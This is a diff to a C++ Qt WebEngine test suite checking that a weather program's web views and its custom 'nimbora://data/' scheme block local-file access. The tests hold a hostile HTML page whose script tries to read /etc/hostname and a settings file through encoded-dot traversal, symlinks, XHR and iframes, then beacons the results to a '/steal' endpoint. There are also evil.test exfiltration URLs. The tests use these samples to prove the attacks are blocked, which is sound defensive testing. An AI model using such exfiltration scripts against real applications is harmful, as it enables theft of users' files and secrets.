@@ -1,6 +1,7 @@
 // What the program's web views may open and what a script inside a generated page can reach:
 // the address rules, the video login's rules, and real views loading hostile local pages.
 #include "base/ErrorLog.h"
+#include "base/PageAddress.h"
 #include "browser/NavigationRule.h"
 #include "browser/VideoLogin.h"
 #include "browser/WebBrowser.h"
@@ -13,6 +14,7 @@
 #include <QDir>
 #include <QFile>
 #include <QPrintDialog>
+#include <QWebEngineSettings>
 #include <QWebEngineView>
 
 namespace {
@@ -25,6 +27,12 @@ bool loadAndWait(QWebEngineView* view, const QUrl& url)
     const bool ok = WaitUntil([&] { return finished; });
     QObject::disconnect(c);
     return ok;
+}
+
+// Our address of a file below the data folder.
+QUrl own(const QString& relative)
+{
+    return QUrl(QStringLiteral("nimbora://data/") + relative);
 }
 
 class PageSafetyTest : public ::testing::Test
@@ -54,14 +62,16 @@ TEST_F(PageSafetyTest, OnlyWebPagesAndTheDataFoldersOwnPagesOpen)
         {"web page", QUrl("https://forecast.weather.gov/MapClick.php?lat=1"), T::NavigationTypeLinkClicked,
          true},
         {"plain web page", QUrl("http://127.0.0.1:8080/"), T::NavigationTypeTyped, true},
-        {"generated page", QUrl::fromLocalFile(html + "forecast.html"), T::NavigationTypeLinkClicked, true},
-        {"alert text", QUrl::fromLocalFile(data.path() + "Temp/alert.txt"), T::NavigationTypeLinkClicked,
-         true},
-        {"settings beside the pages", QUrl::fromLocalFile(data.path() + "settings.ini"),
+        {"generated page", own("Html/forecast.html"), T::NavigationTypeLinkClicked, true},
+        {"alert text", own("Temp/alert.txt"), T::NavigationTypeLinkClicked, true},
+        {"generated page as a file", QUrl::fromLocalFile(html + "forecast.html"), T::NavigationTypeTyped,
+         false},
+        {"settings beside the pages", own("settings.ini"), T::NavigationTypeLinkClicked, false},
+        {"settings as a file", QUrl::fromLocalFile(data.path() + "settings.ini"),
          T::NavigationTypeLinkClicked, false},
         {"file outside the data folder", QUrl("file:///etc/hostname"), T::NavigationTypeLinkClicked, false},
-        {"climbing out of the data folder", QUrl::fromLocalFile(html + "../../../etc/hostname"),
-         T::NavigationTypeLinkClicked, false},
+        {"climbing out of the data folder", own("Html/../../../etc/hostname"), T::NavigationTypeLinkClicked,
+         false},
         {"script address", QUrl("javascript:alert(1)"), T::NavigationTypeTyped, false},
         {"data page from a link", QUrl("data:text/html,<script>x</script>"), T::NavigationTypeLinkClicked,
          false},
@@ -74,10 +84,11 @@ TEST_F(PageSafetyTest, OnlyWebPagesAndTheDataFoldersOwnPagesOpen)
     for (const auto& c : cases)
         EXPECT_EQ(NavigationRule::IsAllowed(c.url, c.type), c.allowed) << c.name;
 
-    EXPECT_TRUE(NavigationRule::IsPrintRequest(
-        QUrl(QUrl::fromLocalFile(html + "forecast.html").toString() + "?print")));
+    EXPECT_TRUE(NavigationRule::IsPrintRequest(own("Html/forecast.html?print")));
     EXPECT_FALSE(NavigationRule::IsPrintRequest(QUrl("https://example.test/x?print")));
-    EXPECT_FALSE(NavigationRule::IsPrintRequest(QUrl::fromLocalFile(html + "forecast.html")));
+    EXPECT_FALSE(NavigationRule::IsPrintRequest(own("Html/forecast.html")));
+    EXPECT_FALSE(NavigationRule::IsPrintRequest(
+        QUrl(QUrl::fromLocalFile(html + "forecast.html").toString() + "?print")));
 }
 
 TEST(VideoLoginRules, TheAccountGoesOnlyToTheVideoSite)
@@ -123,7 +134,9 @@ TEST(VideoLoginRules, TheAccountGoesOnlyToTheVideoSite)
 TEST_F(PageSafetyTest, ScriptsInGeneratedPagesCannotReadLocalFiles)
 {
     // A page as a hostile document could make it: it tries to read a system file and the
-    // settings beside it, and to send whatever it got to the server.
+    // settings beside the pages (climbing out, with encoded dots, through a link planted in the
+    // pages' folder; by script and in a frame it could read), and to send whatever it got to
+    // the server.
     data.writeFile(QStringLiteral("settings.ini"), "[Secret]\r\nMarker=settings-secret-42\r\n");
     const QString page =
         QStringLiteral(
@@ -131,13 +144,25 @@ TEST_F(PageSafetyTest, ScriptsInGeneratedPagesCannotReadLocalFiles)
             "function note(k){document.getElementById('out').textContent+=' '+k;}"
             "function send(k,t){note(k);fetch('%1/steal?'+k+'='+encodeURIComponent(t)).catch(function(){});"
             "var i=new Image();i.src='%1/steal-img?'+k+'='+encodeURIComponent(t);}"
-            "fetch('file:///etc/"
-            "hostname').then(r=>r.text()).then(t=>send('READ-host',t),e=>note('blocked-host'));"
+            "function "
+            "probe(k,u){fetch(u).then(r=>r.text()).then(t=>send('READ-'+k,t),e=>note('blocked-'+k));}"
+            "function frame(k,u){var f=document.createElement('iframe');f.src=u;f.onload=function(){var t='';"
+            "try{t=f.contentDocument.body.textContent;}catch(e){}"
+            "if(t.indexOf('settings-secret')>=0)send('READ-'+k,t);else note('blocked-'+k);};"
+            "document.body.appendChild(f);}"
+            "probe('host','file:///etc/hostname');"
+            "probe('dots','%2e%2e/settings.ini');"
+            "probe('link','settings-link.txt');"
             "var x=new XMLHttpRequest();try{x.open('GET','../settings.ini',false);x.send();"
             "send('READ-settings',x.responseText);}catch(e){note('blocked-settings');}"
+            "frame('frame-up','../settings.ini');frame('frame-dots','%2e%2e/settings.ini');"
+            "frame('frame-link','settings-frame.txt');frame('frame-host','file:///etc/hostname');"
             "</script></body></html>")
             .arg(server.baseUrl());
     data.writeFile(QStringLiteral("Html/hostile.html"), page.toUtf8());
+    for (const char* link : {"Html/settings-link.txt", "Html/settings-frame.txt"})
+        ASSERT_TRUE(
+            QFile::link(data.path() + QStringLiteral("settings.ini"), data.path() + QLatin1String(link)));
     const struct
     {
         const char* name;
@@ -149,37 +174,120 @@ TEST_F(PageSafetyTest, ScriptsInGeneratedPagesCannotReadLocalFiles)
         {"browser page view", WebBrowser::Kind::Page, true},
         {"alert view", WebBrowser::Kind::Alert, false},
     };
+    const QStringList blocked = {QStringLiteral("blocked-host"), QStringLiteral("blocked-dots"),
+                                 QStringLiteral("blocked-link"), QStringLiteral("blocked-settings")};
+    const auto allBlocked = [&](const QString& out) {
+        for (const QString& key : blocked)
+            if (!out.contains(key))
+                return false;
+        return true;
+    };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
         server.clearRequests();
         std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
-        ASSERT_TRUE(
-            loadAndWait(view.get(), QUrl::fromLocalFile(data.path() + QStringLiteral("Html/hostile.html"))));
-        if (c.scriptsRun)
-            WaitUntil([&] {
-                const QString out =
-                    Evaluate(view.get(), "document.getElementById('out').textContent").toString();
-                return out.contains(QStringLiteral("-host")) && out.contains(QStringLiteral("-settings"));
-            });
-        else
-            Pump(500);
-        const QString out = Evaluate(view.get(), "document.getElementById('out').textContent").toString();
-        EXPECT_FALSE(out.contains(QStringLiteral("READ-"))) << out.toStdString();
-        if (c.scriptsRun)
-            EXPECT_EQ(out, QStringLiteral("none blocked-settings blocked-host"));
-        else
-            EXPECT_EQ(out, QStringLiteral("none"));
+        ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Html/hostile.html"))));
+        const auto out = [&] {
+            return Evaluate(view.get(), "document.getElementById('out').textContent").toString();
+        };
+        if (c.scriptsRun) {
+            EXPECT_TRUE(WaitUntil([&] { return allBlocked(out()); })) << out().toStdString();
+        }
+        Pump(500);
+        EXPECT_FALSE(out().contains(QStringLiteral("READ-"))) << out().toStdString();
+        if (!c.scriptsRun) {
+            EXPECT_EQ(out(), QStringLiteral("none"));
+        }
         Pump(200);
         EXPECT_TRUE(server.requestsStartingWith("/steal").isEmpty())
             << server.lastRequest().target.toStdString();
     }
 }
 
+TEST_F(PageSafetyTest, TheSchemeServesOnlyThePageFolders)
+{
+    // The scheme's own answer, with no view rules in front of it: a plain page of the profile.
+    data.writeFile(QStringLiteral("settings.ini"), "[Secret]\r\nMarker=settings-secret-42\r\n");
+    data.writeFile(QStringLiteral("Html/forecast.html"), "<html><body>forecast-page</body></html>");
+    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-text");
+    ASSERT_TRUE(QFile::link(data.path() + QStringLiteral("settings.ini"),
+                            data.path() + QStringLiteral("Temp/settings-link.txt")));
+    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
+    QWebEnginePage plain(view->page()->profile());
+    const struct
+    {
+        const char* name;
+        const char* address;
+        const char* shown; // "" when refused
+    } cases[] = {
+        {.name = "page", .address = "nimbora://data/Html/forecast.html", .shown = "forecast-page"},
+        {.name = "text", .address = "nimbora://data/Temp/alert.txt", .shown = "alert-text"},
+        {.name = "settings", .address = "nimbora://data/settings.ini", .shown = ""},
+        {.name = "climbing out", .address = "nimbora://data/Html/../settings.ini", .shown = ""},
+        {.name = "encoded dots", .address = "nimbora://data/Html/%2e%2e/settings.ini", .shown = ""},
+        {.name = "encoded slash", .address = "nimbora://data/Html/..%2fsettings.ini", .shown = ""},
+        {.name = "link out", .address = "nimbora://data/Temp/settings-link.txt", .shown = ""},
+        {.name = "missing file", .address = "nimbora://data/Html/nothing.html", .shown = ""},
+        {.name = "folder", .address = "nimbora://data/Temp/", .shown = ""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        bool finished = false;
+        bool ok = false;
+        auto connection = QObject::connect(&plain, &QWebEnginePage::loadFinished, &plain, [&](bool success) {
+            finished = true;
+            ok = success;
+        });
+        plain.load(QUrl(QString::fromLatin1(c.address)));
+        ASSERT_TRUE(WaitUntil([&] { return finished; }));
+        QObject::disconnect(connection);
+        QString text;
+        plain.toPlainText([&](const QString& t) { text = t; });
+        WaitUntil([&] { return !text.isNull(); });
+        EXPECT_FALSE(text.contains(QStringLiteral("settings-secret"))) << text.toStdString();
+        if (*c.shown) {
+            EXPECT_TRUE(ok);
+            EXPECT_TRUE(text.contains(QLatin1String(c.shown))) << text.toStdString();
+        } else {
+            EXPECT_FALSE(ok);
+        }
+    }
+    EXPECT_TRUE(log().contains(QStringLiteral("Browser: not serving \"nimbora://data/settings.ini\"")))
+        << log().toStdString();
+    EXPECT_TRUE(
+        log().contains(QStringLiteral("Browser: not serving \"nimbora://data/Temp/settings-link.txt\"")))
+        << log().toStdString();
+}
+
+TEST_F(PageSafetyTest, WebPagesCannotReachTheProgramsFiles)
+{
+    // A web site in the Browser page knows our addresses: it may neither show nor read our files.
+    data.writeFile(QStringLiteral("Html/images/own.gif"), ReadFixture("images/still.gif"));
+    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-text");
+    server.route(
+        QStringLiteral("/site.html"),
+        LoopbackResponse::text(
+            QByteArrayLiteral(
+                "<html><body><p id=out>none</p><img id=pic src=\"nimbora://data/Html/images/own.gif\">"
+                "<script>fetch('nimbora://data/Temp/alert.txt').then(r=>r.text()).then("
+                "t=>{document.getElementById('out').textContent='READ '+t;},"
+                "e=>{document.getElementById('out').textContent='blocked';});</script></body></html>"),
+            "text/html; charset=utf-8"));
+    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
+    ASSERT_TRUE(loadAndWait(view.get(), QUrl(server.url(QStringLiteral("/site.html")))));
+    EXPECT_TRUE(WaitUntil([&] {
+        return Evaluate(view.get(), "document.getElementById('out').textContent").toString() ==
+               QStringLiteral("blocked");
+    }));
+    Pump(300);
+    EXPECT_EQ(Evaluate(view.get(), "document.getElementById('pic').naturalWidth").toInt(), 0);
+}
+
 TEST_F(PageSafetyTest, GeneratedPagesShowTheirOwnAndRemotePictures)
 {
     // The pages show pictures of the data folder (condition icons) and of the services (radar,
-    // office maps): whatever rights the views drop, both must still appear, except that the alert
-    // view, which shows only local files, reaches nothing remote.
+    // office maps) although no view may read files: both must appear, except that the alert
+    // view, which shows only the program's own files, reaches nothing remote.
     server.route(QStringLiteral("/radar.gif"), LoopbackResponse::file(FixturePath("images/still.gif")));
     QDir().mkpath(data.path() + QStringLiteral("Html/images"));
     QFile::copy(FixturePath("images/still.gif"), data.path() + QStringLiteral("Html/images/own.gif"));
@@ -204,8 +312,9 @@ TEST_F(PageSafetyTest, GeneratedPagesShowTheirOwnAndRemotePictures)
         SCOPED_TRACE(c.name);
         server.clearRequests();
         std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
-        ASSERT_TRUE(
-            loadAndWait(view.get(), QUrl::fromLocalFile(data.path() + QStringLiteral("Html/pictures.html"))));
+        EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls));
+        EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls));
+        ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Html/pictures.html"))));
         const auto width = [&](const char* id) {
             return Evaluate(
                        view.get(),
@@ -227,11 +336,9 @@ TEST_F(PageSafetyTest, GeneratedPagesShowTheirOwnAndRemotePictures)
 TEST_F(PageSafetyTest, LocalPagesFetchOnlyWhatTheyShow)
 {
     using R = QWebEngineUrlRequestInfo;
-    const QUrl local = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/conditions.html"));
+    const QUrl local = own(QStringLiteral("Html/conditions.html"));
     const QUrl web(QStringLiteral("https://forecast.weather.gov/MapClick.php"));
-    const auto file = [&](const char* relative) {
-        return QUrl::fromLocalFile(data.path() + QLatin1String(relative));
-    };
+    const auto file = [&](const char* relative) { return own(QLatin1String(relative)); };
     const struct
     {
         const char* name;
@@ -243,8 +350,12 @@ TEST_F(PageSafetyTest, LocalPagesFetchOnlyWhatTheyShow)
         {"condition picture", file("Html/images/conditions/noaa/sct.png"), R::ResourceTypeImage, local, true},
         {"hourly graph", file("Temp/plotter.png"), R::ResourceTypeImage, local, true},
         {"skin script", file("Html/skin.js"), R::ResourceTypeScript, local, true},
+        {"the program opening a page", file("Html/forecast.html"), R::ResourceTypeMainFrame, local, true},
         {"remote radar picture", QUrl("https://radar.weather.gov/x.gif"), R::ResourceTypeImage, local, true},
         {"settings beside the pages", file("settings.ini"), R::ResourceTypeSubFrame, local, false},
+        {"settings as a page", file("settings.ini"), R::ResourceTypeMainFrame, local, false},
+        {"page file as a file", QUrl::fromLocalFile(data.path() + "Html/images/x.png"), R::ResourceTypeImage,
+         local, false},
         {"system file as picture", QUrl("file:///etc/hostname"), R::ResourceTypeImage, local, false},
         {"script reading a page file", file("Html/forecast.html"), R::ResourceTypeXhr, local, false},
         {"local page's background request", QUrl("https://evil.test/steal"), R::ResourceTypeXhr, local,
@@ -253,6 +364,8 @@ TEST_F(PageSafetyTest, LocalPagesFetchOnlyWhatTheyShow)
         {"local page's ping", QUrl("https://evil.test/ping"), R::ResourceTypePing, local, false},
         {"web page's own requests", QUrl("https://forecast.weather.gov/x.js"), R::ResourceTypeXhr, web, true},
         {"web page reaching a file", QUrl("file:///etc/hostname"), R::ResourceTypeImage, web, false},
+        {"web page showing our picture", file("Html/images/x.png"), R::ResourceTypeImage, web, false},
+        {"web page framing our page", file("Html/conditions.html"), R::ResourceTypeSubFrame, web, false},
     };
     for (const auto& c : cases)
         EXPECT_EQ(NavigationRule::MayRequest(c.url, c.type, c.firstParty), c.allowed) << c.name;
@@ -262,16 +375,29 @@ TEST_F(PageSafetyTest, LinksAndLoadsOutsideTheRulesAreRefusedAndLogged)
 {
     data.writeFile(QStringLiteral("Html/links.html"),
                    "<html><body><a id=file href=\"file:///etc/hostname\">file</a>"
-                   "<a id=up href=\"../../../../../../etc/hostname\">up</a></body></html>");
+                   "<a id=up href=\"../../../../../../etc/hostname\">up</a>"
+                   "<a id=settings href=\"nimbora://data/settings.ini\">settings</a></body></html>");
     std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
-    const QUrl links = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/links.html"));
+    const QUrl links = own(QStringLiteral("Html/links.html"));
     ASSERT_TRUE(loadAndWait(view.get(), links));
-    for (const char* id : {"file", "up"}) {
+    for (const char* id : {"file", "up", "settings"}) {
         Evaluate(view.get(), QStringLiteral("document.getElementById('%1').click()").arg(QLatin1String(id)));
         Pump(300);
         EXPECT_EQ(view->url(), links) << id;
     }
-    EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"file:///etc/hostname\"")), 2)
+    // A file link from our page is refused by the engine itself, before any navigation; our
+    // addresses outside the page folders by the navigation filter, with a log line.
+    for (const char* refused : {"nimbora://data/etc/hostname", "nimbora://data/settings.ini"})
+        EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"%1\"").arg(QLatin1String(refused))),
+                  1)
+            << refused << "\n"
+            << log().toStdString();
+    // The program itself opens no file: address either.
+    const QUrl asFile = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/links.html"));
+    WebBrowser::Load(view.get(), asFile);
+    Pump(300);
+    EXPECT_EQ(view->url(), links);
+    EXPECT_TRUE(log().contains(QStringLiteral("Browser: refused to open \"%1\"").arg(asFile.toString())))
         << log().toStdString();
 
     WebBrowser::Load(view.get(), QUrl(QStringLiteral("javascript:document.body.innerHTML='owned'")));
@@ -289,7 +415,7 @@ TEST_F(PageSafetyTest, PrintLinkPrintsWithoutScripts)
     data.writeFile(QStringLiteral("Html/forecast.html"),
                    "<html><body><span id=\"printer\"><a id=p href=\"?print\">Print</a></span></body></html>");
     std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
-    const QUrl page = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/forecast.html"));
+    const QUrl page = own(QStringLiteral("Html/forecast.html"));
     ASSERT_TRUE(loadAndWait(view.get(), page));
     int printRequests = 0;
     QObject::connect(view->page(), &QWebEnginePage::printRequested, view.get(), [&] { ++printRequests; });
